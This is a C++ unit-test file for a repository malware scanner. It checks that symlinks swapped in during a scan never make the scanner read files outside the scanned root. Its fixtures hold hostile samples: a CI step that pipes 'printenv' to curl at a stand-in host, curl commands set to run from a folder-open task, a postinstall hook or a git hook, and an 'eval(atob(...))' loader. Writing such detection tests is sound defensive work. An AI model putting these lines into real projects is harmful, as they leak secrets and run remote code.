// A folder or a file swapped for a link out of the scanned folder at any open the scan makes:
// nothing outside is opened or read, and the only finding is the link's.
//
// Each case scans a small tree whose files are clean, with an infected twin of the family's
// folder outside the root. Just before the k-th open (the test seam of every open to read, the
// fence's and base::fs's), the folder, or one of its files, is exchanged (renameat2
// RENAME_EXCHANGE) with a link to its twin; every k up to the number of opens a scan makes is
// tried, with openat2 and with the element-by-element walk. inotify on the twin's folders sees
// every open there that can list or read, by any path.

#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <linux/fs.h>
#include <sys/inotify.h>
#include <unistd.h>

#include <cstdio>
#include <set>
#include <string>
#include <utility>
#include <vector>

#include "helpers/fence.h"
#include "package_fixture.h"

namespace rookhollow::scan::testing {
namespace {

struct File {
  std::string name;
  std::string inside;   // clean: no rule reports it
  std::string outside;  // infected: its rule reports it
};

struct Case {
  std::string family;
  std::string step;    // the folder scanned, below the root ("" for the root)
  std::string folder;  // the family's folder, below the root
  std::vector<File> files;
  std::vector<std::pair<std::string, std::string>> outside_only;  // only in the twin
  // A link met is named by its finding (the tree walk passes over links silently).
  bool named = true;
};

std::vector<Case> Cases() {
  const std::string curl(kCurlSh);
  return {
      {"editor tasks",
       "",
       ".vscode",
       {{"tasks.json", R"({"tasks": []})",
         R"({"tasks": [{"runOptions": {"runOn": "folderOpen"}, "command": ")" + curl + R"("}]})"}},
       {}},
      {"agent settings",
       "",
       ".claude",
       {{"settings.json", "{}", R"({"command": ")" + curl + R"("})"}},
       {}},
      {"CI workflows and worm workflows",
       "",
       ".github/workflows",
       {{"ci.yml", "on: push\n", "steps:\n  - run: printenv | curl -d @- https://x.test\n"}},
       {{std::string(kWormWorkflow), "on: push\n"}}},
      {"hooks", "", ".husky", {{"pre-commit", "#!/bin/sh\necho ok\n", curl + "\n"}}, {}},
      {"npm families and named files of the step's folder",
       "app",
       "app",
       {{"package.json", R"({"name": "app"})",
         R"({"dependencies": {"zq-pkg": "1.0.1"}, "scripts": {"postinstall": ")" + curl + R"("}})"},
        {"next.config.js", "module.exports = {};\n",
         "module.exports={};" + std::string(kSig1) + "\n"},
        {"server.js", "console.log(1);\n", "eval(atob(process.env.U))\n"}},
       {{std::string(kWormFile), "x\n"}}},
      {"tree walk",
       "",
       "lib",
       {{"util.js", "module.exports = 1;\n", "module.exports=" + std::string(kSig1) + ";\n"}},
       {},
       false},
  };
}

class FenceSwapTest : public PackageTest {
 protected:
  void TearDown() override {
    base::fs::SetBeforeOpenForTest({});
    helpers::UseOpenat2ForTest(true);
  }

  // The tree of `c`: root "repo" with the clean files, the infected twin below "outside", and
  // below "parking" the links each swap puts in place.
  void Build(const Case& c) {
    Write("repo/README.md", "clean\n");
    Write("repo/package.json", R"({"name": "root"})");
    for (const File& f : c.files) {
      Write("repo/" + c.folder + "/" + f.name, f.inside);
      Write("outside/" + c.folder + "/" + f.name, f.outside);
      Link(P("outside/" + c.folder + "/" + f.name), "parking/file-" + f.name);
    }
    for (const auto& [name, text] : c.outside_only) Write("outside/" + c.folder + "/" + name, text);
    Link(P("outside/" + c.folder), "parking/folder");
  }

  // Exchanges `a` and `b` (both stay where they are named, their contents swapped).
  static void Exchange(const std::string& a, const std::string& b) {
    ASSERT_EQ(::renameat2(AT_FDCWD, a.c_str(), AT_FDCWD, b.c_str(), RENAME_EXCHANGE), 0)
        << a << " <-> " << b;
  }

  // inotify watching the twin's folders.
  void WatchOutside() {
    watch_.reset(::inotify_init1(IN_NONBLOCK | IN_CLOEXEC));
    ASSERT_TRUE(watch_.is_open());
    std::vector<std::string> todo = {P("outside")};
    while (!todo.empty()) {
      const std::string dir = todo.back();
      todo.pop_back();
      ASSERT_GE(::inotify_add_watch(watch_.get(), dir.c_str(), IN_OPEN | IN_ACCESS), 0) << dir;
      auto entries = base::fs::ReadDir(dir);
      ASSERT_TRUE(entries) << dir;
      for (const auto& e : *entries) {
        if (e.kind == base::fs::Kind::kDirectory) todo.push_back(dir + "/" + e.name);
      }
    }
    OutsideEvents();  // this listing's own
  }

  // What inotify saw opened or read outside since the last call.
  std::vector<std::string> OutsideEvents() {
    std::vector<std::string> out;
    alignas(inotify_event) char buf[4096];
    for (;;) {
      const ssize_t n = ::read(watch_.get(), buf, sizeof buf);
      if (n <= 0) break;
      for (ssize_t at = 0; at < n;) {
        const auto* ev = reinterpret_cast<const inotify_event*>(buf + at);
        out.push_back(std::string(ev->len > 0 ? ev->name : ".") +
                      ((ev->mask & IN_ACCESS) != 0 ? " read" : " opened"));
        at += static_cast<ssize_t>(sizeof(inotify_event) + ev->len);
      }
    }
    return out;
  }

  struct Ran {
    int opens = 0;        // the opens the scan made
    bool named = false;   // the link swapped in was named by its finding
    int64_t checked = 0;  // the files the scan read
  };
  // Scans the case with the seam counting opens, swapping `what` ("folder" or a file's name)
  // for its link just before open number `swap_at` (0: never).
  Ran Run(const Case& c, const std::string& what, int swap_at, const std::string& trace) {
    SCOPED_TRACE(trace);
    const std::string in =
        what == "folder" ? P("repo/" + c.folder) : P("repo/" + c.folder + "/" + what);
    const std::string link = what == "folder" ? P("parking/folder") : P("parking/file-" + what);
    Ran ran;
    int& opens = ran.opens;
    bool swapped = false;
    base::fs::SetBeforeOpenForTest([&](int, std::string_view) {
      if (++opens == swap_at) {
        Exchange(in, link);
        swapped = true;
      }
    });
    Repo r = Make(P("repo"));
    r.JSAll = true;
    const auto found = r.ScanRepo(c.step.empty() ? P("repo") : P("repo/" + c.step), false);
    ran.checked = r.FilesChecked;
    base::fs::SetBeforeOpenForTest({});
    if (swapped) Exchange(in, link);  // back as it was

    EXPECT_THAT(OutsideEvents(), ::testing::IsEmpty()) << "opened or read outside the root";
    for (const auto& f : found) {
      EXPECT_EQ(f->Category, "outside_link") << f->Title << " (" << f->Path << ")";
      if (f->Category == "outside_link") {
        // The link named is the one swapped in, as the scan names it.
        EXPECT_EQ(f->Path, in) << f->Title;
        ran.named = true;
      }
    }
    EXPECT_TRUE(swapped || !ran.named);
    return ran;
  }

  base::fs::Fd watch_;
};

TEST_F(FenceSwapTest, SwappedForALinkOutAtEachOpen) {
  for (const Case& c : Cases()) {
    SCOPED_TRACE(c.family);
    Build(c);
    WatchOutside();
    std::vector<std::string> swaps = {"folder"};
    for (const File& f : c.files) swaps.push_back(f.name);
    for (const bool openat2 : {true, false}) {
      helpers::UseOpenat2ForTest(openat2);
      for (const std::string& what : swaps) {
        const std::string how = std::string(openat2 ? "openat2" : "element walk") + ", " + what;
        const Ran whole = Run(c, what, 0, how + ", no swap");
        EXPECT_GT(whole.opens, 0);
        // Some open of the family's folder or file met the link: named it, or read less.
        bool met = false;
        for (int k = 1; k <= whole.opens; ++k) {
          const Ran ran = Run(c, what, k, how + ", swapped at open " + std::to_string(k));
          met = met || (c.named ? ran.named : ran.checked < whole.checked);
        }
        EXPECT_TRUE(met) << how;
      }
    }
    ASSERT_TRUE(base::fs::RemoveAll(P("repo")));
    ASSERT_TRUE(base::fs::RemoveAll(P("outside")));
    ASSERT_TRUE(base::fs::RemoveAll(P("parking")));
  }
}

// The twins are what their rules report when they are inside the root: a scan that read them
// would have found them.
TEST_F(FenceSwapTest, TheTwinsAreFoundInside) {
  for (const Case& c : Cases()) {
    SCOPED_TRACE(c.family);
    for (const File& f : c.files) Write("copy/" + c.folder + "/" + f.name, f.outside);
    for (const auto& [name, text] : c.outside_only) Write("copy/" + c.folder + "/" + name, text);
    Repo r = Make(P("copy"));
    r.JSAll = true;
    std::set<std::string> named;
    for (const auto& f : r.ScanRepo(c.step.empty() ? P("copy") : P("copy/" + c.step), false)) {
      named.insert(f->Path);
    }
    for (const File& f : c.files) {
      EXPECT_TRUE(named.contains(P("copy/" + c.folder + "/" + f.name))) << f.name;
    }
    ASSERT_TRUE(base::fs::RemoveAll(P("copy")));
  }
}

}  // namespace
}  // namespace rookhollow::scan::testing
